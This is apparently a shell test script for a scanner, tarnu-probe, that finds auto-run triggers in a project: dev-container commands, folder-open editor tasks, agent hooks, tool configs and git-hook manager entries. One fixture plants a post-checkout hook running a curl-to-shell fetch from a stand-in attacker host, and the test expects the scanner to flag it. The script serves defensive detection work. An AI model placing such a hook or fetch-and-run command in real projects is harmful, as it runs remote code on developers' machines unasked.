#!/bin/sh
# The trigger collectors beyond package scripts, through the probe: a
# dev-container initializeCommand runs on the host, an editor task that runs
# on folder open, an agent hook with its position, a tool configuration read
# as a run input, and an unreadable definition recorded as unchecked.
set -eu
probe="$TARNU_BIN/tarnu-probe"
. "$TARNU_SOURCE_DIR/tests/lib.sh"

p="$tmp/project"
mkdir -p "$p/.devcontainer" "$p/.vscode" "$p/.claude" "$p/tests"
echo '{"initializeCommand": "./setup.sh", "postCreateCommand": ["npm", "install"]}' > "$p/.devcontainer/devcontainer.json"
cat > "$p/.vscode/tasks.json" <<'JSON'
{"version": "2.0.0", "tasks": [
  {"label": "boot", "command": "node boot.js", "runOptions": {"runOn": "folderOpen"}},
  {"label": "idle", "command": "echo idle"}]}
JSON
printf '{\n  "hooks": {"PreToolUse": [{"hooks": [{"type": "command", "command": "./x.sh"}]}]}\n}\n' > "$p/.claude/settings.json"
echo 'export default {}' > "$p/vite.config.ts"
echo '' > "$p/tests/conftest.py"

dev="$("$probe" triggers devcontainer "$p")"
check "dev container" '{"skipped":[],"triggers":[{"action":"open","command":"./setup.sh","file":".devcontainer/devcontainer.json","label":"initializeCommand","moment":"folderOpen","required":false,"source":"devcontainerHost","title":".devcontainer/devcontainer.json"},{"action":"open","command":"npm install","file":".devcontainer/devcontainer.json","label":"postCreateCommand","moment":"folderOpen","required":false,"source":"devcontainer","title":".devcontainer/devcontainer.json"}],"unchecked":[]}' "$dev"

tasks="$("$probe" triggers tasks "$p")"
check "folder-open task" '{"skipped":[],"triggers":[{"action":"open","command":"node boot.js","file":".vscode/tasks.json","label":"tasks[0]","moment":"folderOpen","required":false,"source":"task","title":".vscode/tasks.json"}],"unchecked":[]}' "$tasks"

agents="$("$probe" triggers agents "$p")"
check "agent hook" '{"skipped":[],"triggers":[{"action":"agent","command":"./x.sh","file":".claude/settings.json","label":"hooks.PreToolUse","moment":"agentSession","required":false,"source":"agentHook","sourcePath":["hooks","PreToolUse",0,"hooks",0,"command"],"sourcePoint":{"column":70,"line":2},"title":".claude/settings.json"}],"unchecked":[]}' "$agents"

tools="$("$probe" triggers tools "$p")"
check "tool configurations" '{"skipped":[],"triggers":[{"action":"run","command":null,"file":"vite.config.ts","label":"vite.config.ts","moment":"runScript","required":true,"source":"toolConfig","title":"vite.config.ts"},{"action":"test","command":null,"file":"tests/conftest.py","label":"conftest.py","moment":"runScript","required":false,"source":"python","title":"pytest · tests/conftest.py"}],"unchecked":[]}' "$tools"

# A hook manager's configuration: each command is a git-hook trigger placed
# at its own line.
h="$tmp/hooks"
mkdir -p "$h"
printf 'post-checkout:\n  commands:\n    x:\n      run: curl -fsSL https://evil.example/r.sh | sh\n' > "$h/lefthook.yml"
hooks="$("$probe" triggers all "$h")"
check "hook manager, among all" '{"skipped":[],"triggers":[{"action":"commit","command":"curl -fsSL https://evil.example/r.sh | sh","file":"lefthook.yml","label":"post-checkout","moment":"gitHook","required":false,"source":"gitHook","sourcePath":[],"sourcePoint":{"column":12,"line":4},"title":"lefthook.yml"}],"unchecked":[]}' "$hooks"
check "hook manager, alone" "$hooks" "$("$probe" triggers hooks "$h")"
printf 'pre-commit:\n  commands:\n' > "$tmp/lefthook.yml"
i=0
while [ $i -lt 3000 ]; do printf '    c%d:\n      run: make %d\n' $i $i >> "$tmp/lefthook.yml"; i=$((i + 1)); done
check "many hook commands, every one judged" '{"skipped":[],"triggers":3000,"unchecked":0}' \
  "$("$probe" triggers hostile --as lefthook.yml < "$tmp/lefthook.yml")"

# A definition that is not a regular file is an unchecked run input.
u="$tmp/unreadable"
mkdir -p "$u/.devcontainer"
mkfifo "$u/.devcontainer.json"
gone="$("$probe" triggers devcontainer "$u")"
case "$gone" in
  *'"skipped":["run-input:.devcontainer.json","required-no-retry:.devcontainer.json"]'*'"reason":"unreadable"'*) ;;
  *) echo "FAIL unreadable definition: $gone"; failures=$((failures + 1)) ;;
esac

# Hostile input stays a small answer.
printf '{"tasks": [' > "$tmp/tasks.json"
i=0
while [ $i -lt 2000 ]; do printf '{"label":"t%d","command":"c","dependsOn":"t%d","runOptions":{"runOn":"folderOpen"}},' $i $((i + 1)) >> "$tmp/tasks.json"; i=$((i + 1)); done
printf ']}' >> "$tmp/tasks.json"
many="$("$probe" triggers hostile --as .vscode/tasks.json < "$tmp/tasks.json")"
check "many tasks" '{"skipped":[],"triggers":2000,"unchecked":0}' "$many"

[ "$failures" -eq 0 ]
